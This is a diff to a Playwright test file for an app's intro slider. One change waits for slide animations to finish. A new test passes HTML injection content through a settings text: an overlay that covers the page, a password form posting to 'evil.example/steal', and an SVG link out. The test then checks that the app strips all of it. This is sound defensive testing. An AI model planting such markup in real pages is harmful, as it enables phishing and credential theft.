@@ -25,6 +25,10 @@ const slideNumbers = (page: Page) =>
 /** The slide is in sight, and its page dot is the active one. */
 async function expectShown(page: Page, slide: number): Promise<void> {
   await expect.poll(() => shownSlide(page)).toBe(String(slide));
+  // The next swipe waits for the slide to settle, as a finger would.
+  await expect
+    .poll(() => page.locator('app-slider swiper-container').evaluate((el) => (el as { swiper?: { animating?: boolean } }).swiper?.animating))
+    .toBe(false);
   const position = (await slideNumbers(page)).indexOf(String(slide));
   await expect(dots(page).nth(position)).toHaveClass(/swiper-pagination-bullet-active/);
 }
@@ -155,4 +159,19 @@ test.describe('intro slider before the settings', () => {
       page.locator('ion-menu .menu-link, ion-menu img, ion-menu .menu-footer button'),
     ).toHaveCount(0);
   });
+});
+
+test('a settings text cannot cover, hide or leave the app, nor ask for input', async ({ page, sandbox }) => {
+  await sandbox.settings({
+    text_slider_1:
+      '<style>ion-button{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:#fff" class="cover">Gewonnen!</div>' +
+      '<form action="https://evil.example/steal"><input type="password" placeholder="Passwort"></form>' +
+      '<svg><a xlink:href="https://evil.example"><text y="20">tippen</text></a></svg><p>Willkommen</p>',
+  });
+  await openApp(page);
+  const text = page.locator('app-slider swiper-slide[data-slide="1"] .text');
+  await expect(text).toContainText('Willkommen');
+  await expect(text.locator('style, form, input, svg, [style], [class]')).toHaveCount(0);
+  await expect(page.locator('app-slider ion-footer ion-button').first()).toBeVisible();
+  expect(page.url()).not.toContain('evil.example');
 });
